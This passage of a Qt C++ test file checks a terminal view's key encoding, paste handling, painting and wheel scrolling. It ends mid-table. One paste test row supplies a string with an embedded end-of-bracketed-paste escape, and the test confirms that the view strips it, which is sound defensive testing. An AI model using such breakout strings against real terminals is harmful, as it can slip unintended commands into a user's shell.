// The terminal view without a process: keys, pastes, wheel, mouse reports,
// links, copying, clearing, drops, the context menu, the find bar, painting
// and painting. Bytes meant for the program are captured.

#include "Support/ShownToolTip.h"
#include "TalvoTerminal/BoxDrawing.h"
#include "TalvoTerminal/TalvoTerminalView.h"
#include "TalvoTerminal/TerminalFindBar.h"
#include "TalvoTerminal/TerminalWheel.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QDropEvent>
#include <QFontDatabase>
#include <QGlyphRun>
#include <QImage>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QMimeData>
#include <QPainter>
#include <QRandomGenerator>
#include <QRawFont>
#include <QScreen>
#include <QSignalSpy>
#include <QTest>
#include <QTextLayout>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <csignal>
#include <functional>
#include <memory>
#include <thread>
#include <sys/wait.h>
#include <unistd.h>

namespace {

// A window with a view and a line edit below it, plus recorders for what the view emits. `view`
// and `other` become children of `window` and are deleted with it, so nothing here deletes them.
// The recording lambdas capture `this`; the QWidget member makes the struct impossible to copy, so
// that address stays good for the fixture's whole life. Each test builds its own fixture, and the
// fields can be changed at once to steer the answers.
struct Fixture {
    QWidget window;
    TalvoTerminalView* view = new TalvoTerminalView;
    QLineEdit* other = new QLineEdit;
    QAction* menuCopy = new QAction(QStringLiteral("menu"), &window);
    // The bytes of `inputSent`, appended in order and not cut into key presses or reports. A test
    // clears it just before the gesture it looks at, so that replies to its setup sequences do not
    // mix into the comparison.
    std::string written;
    QStringList notices;
    QList<QUrl> opened; ///< the links the view asked its owner to open
    int menuTriggered = 0;
    int focusRequests = 0;
    QList<int> pasteQuestions; ///< the lines of each paste the owner was asked about
    // Read at the moment the question arrives, so it has to be set before `pasteText` is called.
    // When false, the question is still recorded in `pasteQuestions` but nothing is sent.
    bool pasteAgreed = true;

    // Returns once the view has the focus and the wanted number of columns, so a test can send
    // keys at once. A QTRY check that fails here leaves only this constructor: the failure is
    // recorded, and the test's body still runs.
    explicit Fixture(QSize grid = {80, 24})
    {
        view->setParent(&window);
        other->setParent(&window);
        // A menu-style shortcut on Ctrl+C, as a careless application might have.
        menuCopy->setShortcut(QKeySequence(QStringLiteral("Ctrl+C")));
        // An action's shortcut works only while the action is added to a widget, so without this
        // line Ctrl+C would have no rival and `menuTriggered` would stay 0 whatever the view does.
        window.addAction(menuCopy);
        QObject::connect(menuCopy, &QAction::triggered, [this] { ++menuTriggered; });

        // The owner's question before a paste would run line by line, answered at once.
        QObject::connect(view, &TalvoTerminalView::pasteQuestionRequested, [this](const QString& text, int lines) {
            // This slot runs inside the view's emit, so with `pasteAgreed` the text is sent while
            // `pasteText` is still on the stack. That is why `pasteText` can return false although
            // the bytes are already in `written`.
            pasteQuestions << lines;
            if (pasteAgreed)
                view->sendPaste(text);
        });
        // The default colours, set explicitly: tests that set none of their own compare pixels
        // with a fresh `TerminalColors{}`.
        view->setColors(TerminalColors{});
        // Rounded up, because a pane short by a fraction of a pixel would not hold its last column
        // or row: 674.4 pixels of cells need a pane of 675. The check of `columns()` at the end of
        // this constructor relies on it.
        const QSize size(static_cast<int>(std::ceil(grid.width() * view->cellWidth())),
                         static_cast<int>(std::ceil(grid.height() * view->lineHeight())));
        view->setGeometry(QRect(QPoint(0, 0), size));
        // Placed under the view and not over it, so `other` can take the focus without hiding a
        // cell from the tests that grab the screen.
        other->setGeometry(0, size.height(), 100, 24);
        window.resize(size.width(), size.height() + 24);
        QObject::connect(view, &TalvoTerminalView::inputSent, [this](QByteArrayView bytes) {
            written.append(bytes.data(), static_cast<std::size_t>(bytes.size()));
        });
        QObject::connect(view, &TalvoTerminalView::noticeRequested, [this](const QString& text) { notices << text; });
        QObject::connect(view, &TalvoTerminalView::focusRequested, [this] { ++focusRequests; });
        QObject::connect(view, &TalvoTerminalView::linkActivated, [this](const QUrl& url) { opened << url; });
        window.show();
        // Qt gives the keyboard focus only within the active window, so activation comes before
        // `setFocus`. Both can take effect later, when the window system answers, hence the
        // waiting checks below.
        QApplication::setActiveWindow(&window);
        view->setFocus();
        QTRY_VERIFY(view->hasFocus());
        QTRY_COMPARE(view->columns(), grid.width());
        // Drops whatever the view sent while it was shown, focused and sized, so a test starts
        // from an empty record.
        written.clear();
    }
    // The length is passed along, so a zero byte inside `bytes` does not end the text. Replies of
    // the terminal to queries are already in `written` when this returns: `sizeReportsTheTextArea`
    // compares them straight after the call. The title signal is waited for instead, in
    // `slotsMayReadTheModel`.
    void feed(const QByteArray& bytes) { view->dataReceived(std::string_view(bytes.constData(), bytes.size())); }
    /// White on black, the focus elsewhere (the cursor an outline on its own cell).
    TerminalColors plainAndUnfocused()
    {
        TerminalColors colors;
        colors.background = QColor(0, 0, 0);
        colors.foreground = QColor(255, 255, 255);
        view->setColors(colors);
        other->setFocus();
        // The QTRY macros cannot be used here, since they leave with a plain `return` and this
        // function returns a value. A view that keeps the focus therefore gives only a warning,
        // and the pixel checks that follow would then meet the solid cursor.
        if (!QTest::qWaitFor([this] { return !view->hasFocus(); }))
            qWarning("the view kept the focus: its cursor covers a cell");
        return colors;
    }
    /// A paint of the whole view from scratch.
    QImage paint() const
    {
        // Format_RGB32 has no transparency, so a pixel read back compares directly with the opaque
        // colours of `TerminalColors`. `render` with its default flags draws child widgets too,
        // which matters once the find bar is open.
        QImage image(view->size(), QImage::Format_RGB32);
        view->render(&image);
        return image;
    }
    /// What the window shows of the view equals a paint from scratch.
    bool onScreenMatchesAFreshPaint() const
    {
        // The grab shows what earlier partial paints and pixel moves left on the screen, while
        // `render` below draws everything anew; a cell the view forgot to repaint differs between
        // the two. Both images are brought to one format, because QImage compares the format as
        // well as the pixels. The cut by `geometry()` needs one widget pixel to be one screen
        // pixel.
        const QImage onScreen = QGuiApplication::primaryScreen()->grabWindow(window.winId())
                                    .toImage()
                                    .copy(view->geometry())
                                    .convertToFormat(QImage::Format_RGB32);
        QImage fresh(view->size(), QImage::Format_RGB32);
        view->render(&fresh);
        return onScreen == fresh;
    }
    QPointF cellCenter(int column, int row) const
    {
        // Columns and rows count from 0. With cells of 10 by 20 pixels, cell (2, 1) gives the
        // point (25, 30). Mouse reports count from 1, so the same cell appears in them as 3;2.
        return {(column + 0.5) * view->cellWidth(), (row + 0.5) * view->lineHeight()};
    }
};

/// The pixels of a cell of the view's paint that are not the background.
int inkIn(const QImage& image, const TalvoTerminalView& view, int column, int row, const QColor& background)
{
    // Adds one for each pixel that differs from the background. The edges are truncated, so with a
    // width of 8.4 column 1 covers x from 8 to 15, and pixel 8 holds the end of column 0 as well.
    // `linesAndConcealedTextPaintOnTheirCells` rounds its left edge up instead, to stay wholly
    // inside a cell.
    int ink = 0;
    const int x0 = static_cast<int>(column * view.cellWidth());
    const int x1 = static_cast<int>((column + 1) * view.cellWidth());
    for (int x = x0; x < x1; ++x)
        for (int y = static_cast<int>(row * view.lineHeight()); y < (row + 1) * view.lineHeight(); ++y)
            ink += image.pixelColor(x, y) != background;
    return ink;
}

// The fonts the painting tests draw with: DejaVu Sans Mono (fonts-dejavu-core)
// and Noto Sans Mono (fonts-noto-mono), both installed by
// scripts/install-deps.sh. Without them Qt would quietly draw with another
// font, and a test would check that one instead.
const char* const kTestFontPackages = "fonts-dejavu-core and fonts-noto-mono (scripts/install-deps.sh)";

/// How many characters of `text` the font installed as `family` maps: none
/// when it is not installed (Qt would give another family's font).
qsizetype mappedBy(const QString& family, const QString& text)
{
    // Qt replaces a missing family without an error, so the name of the font really loaded is
    // compared with the one asked for. Characters are counted as code points, so one outside the
    // basic plane, two units in a QString, counts once.
    QFont font(family);
    font.setPixelSize(17);
    const QRawFont raw = QRawFont::fromFont(font);
    const QList<uint> points = text.toUcs4();
    if (!raw.isValid() || raw.familyName() != family)
        return 0;
    return std::count_if(points.begin(), points.end(), [&](uint point) { return raw.supportsCharacter(point); });
}

bool hasAll(const QString& family, const QString& text)
{
    // Compared with the number of code points, not with `text.size()`. An empty `text` gives 0 ==
    // 0 and so true for any family, even one that is not installed.
    return mappedBy(family, text) == text.toUcs4().size();
}

/// A font of this machine with `letter` and none of `marks`: Droid Sans
/// Fallback (fonts-droid-fallback, installed by scripts/install-deps.sh)
/// when it is there, or else any; empty when none has them.
QString fontWithLetterAlone(const QString& letter, const QString& marks)
{
    // Both halves are needed: a family that is not installed maps 0 marks as well, and only the
    // check of the letter rules it out.
    auto fits = [&](const QString& family) { return hasAll(family, letter) && mappedBy(family, marks) == 0; };
    const QString preferred = QStringLiteral("Droid Sans Fallback");
    if (fits(preferred))
        return preferred;
    // Reached only when the preferred family does not fit. The first fitting family in the order
    // Qt lists them wins, so the font can differ between machines; the caller checks with
    // `drawnFamily` that Qt really uses it.
    const QStringList families = QFontDatabase::families();
    const auto found = std::find_if(families.begin(), families.end(), fits);
    return found == families.end() ? QString() : *found;
}

/// The family of the font Qt draws the first character of `text` in.
QString drawnFamily(const QString& text, const QFont& font)
{
    // Runs the text through Qt's own layout, with its choice of fallback fonts. The glyph runs
    // exist only after a line was created and the layout ended. Each run has one font, and the run
    // whose first glyph sits at x = 0 holds the first character. With no such run the result is
    // empty, which no installed family equals.
    QTextLayout layout(text, font);
    layout.beginLayout();
    layout.createLine();
    layout.endLayout();
    const QList<QGlyphRun> runs = layout.glyphRuns();
    for (const QGlyphRun& run : runs)
        if (!run.positions().isEmpty() && run.positions().first().x() == 0)
            return run.rawFont().familyName();
    return QString();
}

QByteArray lines(int count)
{
    QByteArray bytes;
    for (int i = 1; i <= count; ++i)
        bytes += "line " + QByteArray::number(i) + "\r\n";
    return bytes;
}

} // namespace

// Qt Test calls the private slots in the order they are declared; a slot named like another with
// `_data` added fills the table that the other one runs through, once per row. The tests share no
// fixture, but the clipboard and the application's wheel setting belong to the whole process, so a
// test that needs a given value there sets it itself.
class TerminalViewTest : public QObject {
    Q_OBJECT

private slots:
    void doubleLinesMeetSingleLinesFlush_data();
    void doubleLinesMeetSingleLinesFlush();
    void keys_data();
    void keys();
    void keypadWithNumLockTypes_data();
    void keypadWithNumLockTypes();
    void tabStaysInTheTerminal();
    void paste_data();
    void paste();
    void boxDrawingAndWideCellsPaintWhole_data();
    void boxDrawingAndWideCellsPaintWhole();
    void wheelArithmetic();
    void wheel_data();
    void wheel();
    void wheelLinesFollowTheDesktopReportsDoNot();
    void windowReportsFollowTheWindow();
    void mouseReports_data();
    void mouseReports();
    void rightClickReportedUnlessShift();
    void sizeReportsTheTextArea();
    void openLink_data();
    void openLink();
    void copy_data();
    void copy();
    void clipboardRoundTrip();
    void clearEmptiesEverything();
    void insertPaths_data();
    void insertPaths();
    void insertPathsOfBytes();
    void dropOfFiles();
    void contextMenu();
    void readingPositionIsReported();
    void slotsMayReadTheModel();
    void findBar();
    void paintsColoursSelectionAndWideCharacters();
    void blinkingTextBlinksWhileShown_data();
    void blinkingTextBlinksWhileShown();
    void blinkingTextStandsStillWhenTurnedOff();
    void chosenWidthIsDrawnInsideThePane();
    void blanksThatShowArePainted_data();
    void blanksThatShowArePainted();
    void programColorsArePainted();
    void scrolledPixelsMatchAFreshPaint();
    void chunkedOutputPaintsAsWhole();
    void linesAndConcealedTextPaintOnTheirCells();
    void underlinesTakeTheirOwnColour();
    void cursorShowsOnACellOfItsColour();
    void cursorShapesArePainted_data();
    void cursorShapesArePainted();
    void searchHitsArePainted();
    void combiningMarksPaintOnTheirLetter_data();
    void combiningMarksPaintOnTheirLetter();
    void linkTargetShowsOnHover_data();
    void linkTargetShowsOnHover();
    void paintDoesNotWaitForABusyParser();
    void aSecondLockByItsHolderStops_data();
    void aSecondLockByItsHolderStops();
};

// `setup` is fed to the terminal before the key and switches its modes; `text` is what the
// platform would put into the key event. Rows with an empty `text` check that the view works out
// the bytes from the key and modifiers alone.
void TerminalViewTest::keys_data()
{
    QTest::addColumn<QByteArray>("setup");
    QTest::addColumn<int>("key");
    QTest::addColumn<int>("modifiers");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("expected");

    const int none = Qt::NoModifier;
    const int ctrl = Qt::ControlModifier;
    const int alt = Qt::AltModifier;
    const int shift = Qt::ShiftModifier;
    QTest::newRow("Ctrl+C reaches the program despite a menu shortcut")
        << QByteArray() << int(Qt::Key_C) << ctrl << QStringLiteral("\x03") << QByteArray("\x03");
    QTest::newRow("Ctrl+D") << QByteArray() << int(Qt::Key_D) << ctrl << QString() << QByteArray("\x04");
    // A control byte is the letter's code with only the low five bits kept: R is 0x52, which gives
    // 0x12, and C is 0x43, which gives 0x03. Alt adds the ESC in front.
    QTest::newRow("Ctrl+Alt+R gives ESC and the control byte")
        << QByteArray() << int(Qt::Key_R) << (ctrl | alt) << QString() << QByteArray("\x1b\x12");
    QTest::newRow("Ctrl+[ is ESC") << QByteArray() << int(Qt::Key_BracketLeft) << ctrl << QString() << QByteArray("\x1b");
    // Built from a count and a character, because a QByteArray made from the literal "\0" would
    // stop at the zero and be empty, the same as "nothing was sent".
    QTest::newRow("Ctrl+Space is NUL") << QByteArray() << int(Qt::Key_Space) << ctrl << QStringLiteral(" ") << QByteArray(1, '\0');
    // The literal is split after \x1b because a hex escape takes every hex digit that follows it,
    // and b is one.
    QTest::newRow("Alt+b is ESC b") << QByteArray() << int(Qt::Key_B) << alt << QStringLiteral("b") << QByteArray("\x1b" "b");
    QTest::newRow("Alt+b without text is ESC b") << QByteArray() << int(Qt::Key_B) << alt << QString() << QByteArray("\x1b" "b");
    // Same modifier as the Alt+b rows, but the text is a character that the A key alone does not
    // type. It has to arrive as it is, in UTF-8 and without an ESC in front, or Polish letters
    // could not be typed.
    QTest::newRow("AltGr+a types ą") << QByteArray() << int(Qt::Key_A) << alt << QStringLiteral("ą") << QByteArray("ą");
    QTest::newRow("a Polish letter") << QByteArray() << int(Qt::Key_Z) << none << QStringLiteral("ż") << QByteArray("ż");
    QTest::newRow("Enter") << QByteArray() << int(Qt::Key_Return) << none << QStringLiteral("\r") << QByteArray("\r");
    QTest::newRow("Shift+Enter is ESC CR") << QByteArray() << int(Qt::Key_Return) << shift << QStringLiteral("\r") << QByteArray("\x1b\r");
    QTest::newRow("Alt+Enter is ESC CR") << QByteArray() << int(Qt::Key_Return) << alt << QStringLiteral("\r") << QByteArray("\x1b\r");
    QTest::newRow("Ctrl+Enter is CR") << QByteArray() << int(Qt::Key_Return) << ctrl << QString() << QByteArray("\r");
    QTest::newRow("keypad Enter is CR") << QByteArray() << int(Qt::Key_Enter) << int(Qt::KeypadModifier) << QStringLiteral("\r") << QByteArray("\r");
    QTest::newRow("Backspace is DEL") << QByteArray() << int(Qt::Key_Backspace) << none << QStringLiteral("\b") << QByteArray("\x7f");
    QTest::newRow("Alt+Backspace is ESC DEL") << QByteArray() << int(Qt::Key_Backspace) << alt << QString() << QByteArray("\x1b\x7f");
    QTest::newRow("Ctrl+Backspace is DEL") << QByteArray() << int(Qt::Key_Backspace) << ctrl << QString() << QByteArray("\x7f");
    // Qt reports Shift+Tab as its own key, Key_Backtab, and not as Key_Tab with Shift. The last
    // row sends that key without the modifier and expects the same sequence.
    QTest::newRow("Shift+Tab is back-tab") << QByteArray() << int(Qt::Key_Backtab) << shift << QString() << QByteArray("\x1b[Z");
    QTest::newRow("Escape") << QByteArray() << int(Qt::Key_Escape) << none << QStringLiteral("\x1b") << QByteArray("\x1b");
    QTest::newRow("Up") << QByteArray() << int(Qt::Key_Up) << none << QString() << QByteArray("\x1b[A");
    QTest::newRow("Up in application cursor mode") << QByteArray("\x1b[?1h") << int(Qt::Key_Up) << none << QString() << QByteArray("\x1bOA");
    // The number after the semicolon is 1 plus the modifiers, where Shift counts 1, Alt 2 and Ctrl
    // 4: Ctrl gives 5 here, and Ctrl+Shift+F5 further down gives 6.
    QTest::newRow("Ctrl+Left") << QByteArray() << int(Qt::Key_Left) << ctrl << QString() << QByteArray("\x1b[1;5D");
    QTest::newRow("Home") << QByteArray() << int(Qt::Key_Home) << none << QString() << QByteArray("\x1b[H");
    QTest::newRow("Delete") << QByteArray() << int(Qt::Key_Delete) << none << QString() << QByteArray("\x1b[3~");
    QTest::newRow("F5") << QByteArray() << int(Qt::Key_F5) << none << QString() << QByteArray("\x1b[15~");
    QTest::newRow("a bare Shift sends nothing") << QByteArray() << int(Qt::Key_Shift) << shift << QString() << QByteArray();
    QTest::newRow("a bare Ctrl sends nothing") << QByteArray() << int(Qt::Key_Control) << ctrl << QString() << QByteArray();
    QTest::newRow("a bare Alt sends nothing") << QByteArray() << int(Qt::Key_Alt) << alt << QString() << QByteArray();
    QTest::newRow("Ctrl held with Alt sends nothing") << QByteArray() << int(Qt::Key_Control) << (ctrl | alt) << QString() << QByteArray();
    QTest::newRow("a bare AltGr sends nothing") << QByteArray() << int(Qt::Key_AltGr) << none << QString() << QByteArray();
    // The numeric keypad follows the program's keypad mode only where xterm
    // lets it: with Num Lock off (these events carry no Num Lock), for the
    // operators and Enter. Keypad digits exist only with Num Lock on, and type.
    const int keypad = Qt::KeypadModifier;
    QTest::newRow("keypad 5 types 5 in application keypad mode") << QByteArray("\x1b=") << int(Qt::Key_5) << keypad << QStringLiteral("5") << QByteArray("5");
    QTest::newRow("keypad minus, application keypad mode") << QByteArray("\x1b=") << int(Qt::Key_Minus) << keypad << QStringLiteral("-") << QByteArray("\x1bOm");
    QTest::newRow("keypad Enter, application keypad mode") << QByteArray("\x1b=") << int(Qt::Key_Enter) << keypad << QStringLiteral("\r") << QByteArray("\x1bOM");
    // ESC = turns application keypad mode on and ESC > turns it off again, so this row shows that
    // the mode is left, while the one above shows that it is entered.
    QTest::newRow("keypad minus after DECKPNM") << QByteArray("\x1b=\x1b>") << int(Qt::Key_Minus) << keypad << QStringLiteral("-") << QByteArray("-");
    QTest::newRow("the main row's minus in application keypad mode") << QByteArray("\x1b=") << int(Qt::Key_Minus) << none << QStringLiteral("-") << QByteArray("-");
    QTest::newRow("keypad 8 without Num Lock is Up, in the cursor-key mode")
        << QByteArray("\x1b=\x1b[?1h") << int(Qt::Key_Up) << keypad << QString() << QByteArray("\x1bOA");
    QTest::newRow("Enter in newline mode is CR LF") << QByteArray("\x1b[20h") << int(Qt::Key_Return) << none << QStringLiteral("\r") << QByteArray("\r\n");
    QTest::newRow("keypad Enter in newline mode is CR LF") << QByteArray("\x1b[20h") << int(Qt::Key_Enter) << keypad << QStringLiteral("\r") << QByteArray("\r\n");
    QTest::newRow("Ctrl+Shift+F5") << QByteArray() << int(Qt::Key_F5) << (ctrl | shift) << QString() << QByteArray("\x1b[15;6~");
    QTest::newRow("Backtab without Shift is back-tab") << QByteArray() << int(Qt::Key_Backtab) << none << QString() << QByteArray("\x1b[Z");
}

void TerminalViewTest::keys()
{
    QFETCH(QByteArray, setup);
    QFETCH(int, key);
    QFETCH(int, modifiers);
    QFETCH(QString, text);
    QFETCH(QByteArray, expected);

    Fixture fixture;
    fixture.feed(setup);
    // Feeding `setup` may have made the terminal answer; only the bytes of the key press may
    // count.
    fixture.written.clear();
    // Delivered the way a real key press is: the shortcut map sees it first.
    QTest::sendKeyEvent(QTest::Press, fixture.view, static_cast<Qt::Key>(key), text, Qt::KeyboardModifiers(modifiers));
    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
    // Fails when the window's own action took Ctrl+C. The key then never reaches the program,
    // which the comparison above shows as a missing byte 03.
    QCOMPARE(fixture.menuTriggered, 0);
}

// With Num Lock on (Mod2 in the native modifiers), the keypad types its
// characters in application keypad mode, as in xterm: numbers typed on it
// stay numbers in less, vim and curses programs, which all turn that mode on.
void TerminalViewTest::keypadWithNumLockTypes_data()
{
    QTest::addColumn<int>("key");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("expected");
    QTest::newRow("minus") << int(Qt::Key_Minus) << QStringLiteral("-") << QByteArray("-");
    QTest::newRow("plus") << int(Qt::Key_Plus) << QStringLiteral("+") << QByteArray("+");
    QTest::newRow("slash") << int(Qt::Key_Slash) << QStringLiteral("/") << QByteArray("/");
    QTest::newRow("Enter") << int(Qt::Key_Enter) << QStringLiteral("\r") << QByteArray("\r");
}

void TerminalViewTest::keypadWithNumLockTypes()
{
    QFETCH(int, key);
    QFETCH(QString, text);
    QFETCH(QByteArray, expected);
    // Written as a native modifier bit because Qt's own modifiers have no value for Num Lock:
    // KeypadModifier only says which part of the keyboard the key is on.
    constexpr quint32 kNumLock = 0x10;
    Fixture fixture;
    fixture.feed("\x1b=");
    fixture.written.clear();
    // Built by hand, since this constructor takes the native modifiers. `sendEvent` hands it to
    // the view directly, past the shortcuts, which play no part here. The same minus without the
    // Num Lock bit gives ESC O m in `keys`; with it a plain "-" is expected.
    QKeyEvent event(QEvent::KeyPress, key, Qt::KeypadModifier, 0, 0, kNumLock, text);
    QApplication::sendEvent(fixture.view, &event);
    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
}

// By default Qt uses Tab to move the focus to the next widget, which is `other` here. The byte
// shows that the program got the key, and the two focus checks show that Qt did not use it as
// well.
void TerminalViewTest::tabStaysInTheTerminal()
{
    Fixture fixture;
    QTest::keyClick(fixture.view, Qt::Key_Tab);
    QCOMPARE(fixture.written, std::string("\t"));
    QVERIFY(fixture.view->hasFocus());
    QVERIFY(!fixture.other->hasFocus());
}

// `answer` is the owner's reply and `result` whether the text is sent in the end. Rows that must
// not ask carry the answer that would give the wrong outcome, for example false where the text is
// expected to be sent, so that a needless question shows in the bytes as well as in `asked`.
void TerminalViewTest::paste_data()
{
    QTest::addColumn<QByteArray>("setup");
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("answer");
    QTest::addColumn<bool>("result");
    QTest::addColumn<QByteArray>("expected");
    QTest::addColumn<QList<int>>("asked");
    QTest::addColumn<QStringList>("notices");

    const QByteArray bracketed("\x1b[?2004h");
    QTest::newRow("two lines without bracketed paste, cancelled")
        << QByteArray() << QStringLiteral("ls\npwd") << false << false << QByteArray() << QList<int>{2} << QStringList{};
    QTest::newRow("two lines without bracketed paste, confirmed")
        << QByteArray() << QStringLiteral("ls\npwd") << true << true << QByteArray("ls\rpwd") << QList<int>{2}
        << QStringList{QStringLiteral("Wklejono 2 linii")};
    // CR LF and a lone LF each become one CR, as the Enter key would send. The last line end
    // closes the second line and does not start a third, so the count in the notice is 2.
    QTest::newRow("two lines with bracketed paste: markers, no question")
        << bracketed << QStringLiteral("ls\r\npwd\n") << false << true << QByteArray("\x1b[200~ls\rpwd\r\x1b[201~")
        << QList<int>{} << QStringList{QStringLiteral("Wklejono 2 linii")};
    QTest::newRow("one line: no question, no notice")
        << QByteArray() << QStringLiteral("echo zażółć") << false << true << QByteArray("echo zażółć") << QList<int>{}
        << QStringList{};
    // Only the ESC byte is taken out. What is left of the end marker, "[201~", goes through as
    // ordinary text between the real markers, so the program sees one paste to its end.
    QTest::newRow("ESC is removed so a paste cannot end bracketed mode")
        << bracketed << QStringLiteral("a\x1b[201~b") << false << true << QByteArray("\x1b[200~a[201~b\x1b[201~")
        << QList<int>{} << QStringList{};
    QTest::newRow("empty text sends nothing")
        << QByteArray() << QString() << true << false << QByteArray() << QList<int>{} << QStringList{};
}

void TerminalViewTest::paste()
{
    QFETCH(QByteArray, setup);
    QFETCH(QString, text);
    QFETCH(bool, answer);
    QFETCH(bool, result);
    QFETCH(QByteArray, expected);
    QFETCH(QList<int>, asked);
    QFETCH(QStringList, notices);

    Fixture fixture;
    fixture.feed(setup);
    fixture.pasteAgreed = answer;
    // Sent at once, or after the question was answered.
    QCOMPARE(fixture.view->pasteText(text), result && asked.isEmpty());
    // Gives signals that were queued the chance to arrive, so that a late byte, question or notice
    // is compared too, and not only what came during the call.
    QTest::qWait(0);
    QCoreApplication::processEvents();
    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
    QCOMPARE(fixture.pasteQuestions, asked);
    QCOMPARE(fixture.notices, notices);
}

void TerminalViewTest::boxDrawingAndWideCellsPaintWhole_data()
{
    QTest::addColumn<QString>("family");
    QTest::addColumn<int>("pixels");
    QTest::newRow("DejaVu Sans Mono 13") << QStringLiteral("DejaVu Sans Mono") << 13;
    QTest::newRow("Noto Sans Mono 13") << QStringLiteral("Noto Sans Mono") << 13;
    QTest::newRow("Noto Sans Mono 17") << QStringLiteral("Noto Sans Mono") << 17;
}

void TerminalViewTest::boxDrawingAndWideCellsPaintWhole()
{
    QFETCH(QString, family);
    QFETCH(int, pixels);
    QVERIFY2(QFontDatabase::hasFamily(family), qPrintable(family + QStringLiteral(" is not installed: ") + QLatin1String(kTestFontPackages)));
    // The fixture sizes the pane for the font the view starts with, and the font changes only
    // afterwards. With a larger font fewer than 20 columns and 6 rows may fit, so the text below
    // keeps to the first 9 columns and 4 rows.
    Fixture fixture({20, 6});
    QFont font(family);
    font.setPixelSize(pixels);
    fixture.view->setTerminalFont(font);
    // A vertical line over three rows, a tee and a cross on it; a CJK
    // character on red, and one in reverse video.
    fixture.feed("\x1b[2;3H\xe2\x94\x82\x1b[3;3H\xe2\x94\x9c\x1b[4;3H\xe2\x94\xbc"
                 "\x1b[2;8H\x1b[41m\xe4\xb8\x80\x1b[0m\x1b[4;8H\x1b[7m\xe4\xb8\x80\x1b[0m");
    // Puts the pending output into a frame at once; without it the grab could still show the state
    // before the text.
    fixture.view->flushDamage();
    const QImage image = fixture.view->grab().toImage().convertToFormat(QImage::Format_RGB32);
    const double cw = fixture.view->cellWidth();
    const int lh = static_cast<int>(fixture.view->lineHeight());
    const QRgb background = TerminalColors{}.background.rgb();

    // Some pixel column of cell 2 is ink from the top of row 1 to the bottom of row 3.
    bool unbroken = false;
    // Looks for a single x that is ink all the way down, since a row of pixels joined by different
    // columns would also look filled. `unbroken` starts anew for each x and the loop stops at the
    // first one that holds. With a line height of 16 the check runs over y from 16 to 63, so a gap
    // at a cell border breaks it.
    for (int x = static_cast<int>(2 * cw); x < static_cast<int>(3 * cw) && !unbroken; ++x) {
        unbroken = true;
        for (int y = lh; y < 4 * lh; ++y)
            unbroken = unbroken && image.pixel(x, y) != background;
    }
    QVERIFY2(unbroken, "the vertical line has a gap");
    // The tee's and the cross's arms reach the cell's edges.
    QVERIFY(image.pixel(static_cast<int>(3 * cw) - 1, 2 * lh + lh / 2) != background
            || image.pixel(static_cast<int>(3 * cw) - 1, 2 * lh + lh / 2 - 1) != background);

    // Both halves of the wide cells carry their colour (corners avoid the glyph).
    const QRgb red = TerminalColors{}.ansi[1].rgb();
    const QRgb foreground = TerminalColors{}.foreground.rgb();
    // The character was placed at column 8 counted from 1, so its halves are columns 7 and 8 here.
    // The points lie one pixel inside the top and bottom of the cell, away from the strokes. In
    // reverse video the cell's background is the text colour, so the last check looks for
    // `foreground`.
    for (const int half : {7, 8}) {
        const int x = static_cast<int>(half * cw) + 1;
        QCOMPARE(image.pixel(x, lh + 1), red);
        QCOMPARE(image.pixel(x, lh * 2 - 1), red);
        QCOMPARE(image.pixel(x, lh * 3 + 1), foreground);
    }
}

void TerminalViewTest::wheelArithmetic()
{
    // One call of `TerminalWheel::precise`: `delta` and `lineHeight` are in points, `remainder` is
    // what the call before kept, `lines` and `left` are the expected scroll and the rest to be
    // kept.
    struct Case {
        const char* name;
        double delta;
        double remainder;
        double lineHeight;
        int lines;
        double left;
    };
    // Traced: 14 + 5 kept points are 19, one line of 16 with 3 left. At a line height of 4, taken
    // as 8, 17 points are two lines with 1 left. -20 gives -1 line and keeps -4, so a rest has the
    // sign of its movement and slow scrolling does not drift to one side.
    const Case cases[] = {
        {"5 points at 16 per line scroll nothing and are kept", 5, 0, 16, 0, 5},
        {"kept points add up to a line", 14, 5, 16, 1, 3},
        {"a line height under 8 counts as 8", 17, 0, 4, 2, 1},
        {"backward deltas truncate toward zero", -20, 0, 16, -1, -4},
    };
    for (const Case& c : cases) {
        const auto step = TerminalWheel::precise(c.delta, c.remainder, c.lineHeight);
        // `qFuzzyCompare` compares relative to the size of its values and is of no use near 0, so
        // 100 is added to both sides.
        QVERIFY2(step.lines == c.lines && qFuzzyCompare(step.remainder + 100, c.left + 100), c.name);
    }
    // Rounded to the nearest whole number, halves away from zero, but at least one step in the
    // direction of the movement: 2.5 gives 3, 0.2 gives 1 and -0.5 gives -1. Only 0 gives 0.
    const std::pair<double, int> notches[] = {{1, 1}, {4, 4}, {0.2, 1}, {-1, -1}, {0, 0}, {2.5, 3}, {-0.5, -1}};
    for (const auto& [delta, lines] : notches)
        QVERIFY2(TerminalWheel::notches(delta) == lines, qPrintable(QString::number(delta)));
}

// `startAbove` and `expectedAbove` are distances in lines from the newest output, before and after
// the wheel event. An angle of 120 is one notch in Qt's units, away from the user when positive.
void TerminalViewTest::wheel_data()
{
    QTest::addColumn<QByteArray>("setup");
    QTest::addColumn<int>("startAbove");
    QTest::addColumn<int>("angle");
    QTest::addColumn<int>("across"); ///< a sideways wheel's angle, positive to the left
    QTest::addColumn<QPointF>("cell");
    QTest::addColumn<int>("expectedAbove");
    QTest::addColumn<QByteArray>("expected");

    const QByteArray history = lines(60);
    // Three lines per notch is Qt's usual wheel setting, which these rows rely on. A small turn of
    // 24 is a fifth of a notch and counts as a whole one.
    QTest::newRow("one notch scrolls 3 lines back") << history << 0 << 120 << 0 << QPointF(1, 1) << 3 << QByteArray();
    QTest::newRow("four notches scroll 12") << history << 0 << 480 << 0 << QPointF(1, 1) << 12 << QByteArray();
    QTest::newRow("a fifth of a notch still scrolls 3") << history << 0 << 24 << 0 << QPointF(1, 1) << 3 << QByteArray();
    QTest::newRow("a notch toward the user scrolls toward the newest output")
        << history << 10 << -120 << 0 << QPointF(1, 1) << 7 << QByteArray();
    // 600 is 5 notches and so 15 lines. The alternate screen has no history to scroll, so the
    // wheel turns into arrow keys, and no more than 10 of them go out for one event.
    QTest::newRow("alternate screen: 15 lines give 10 arrows up")
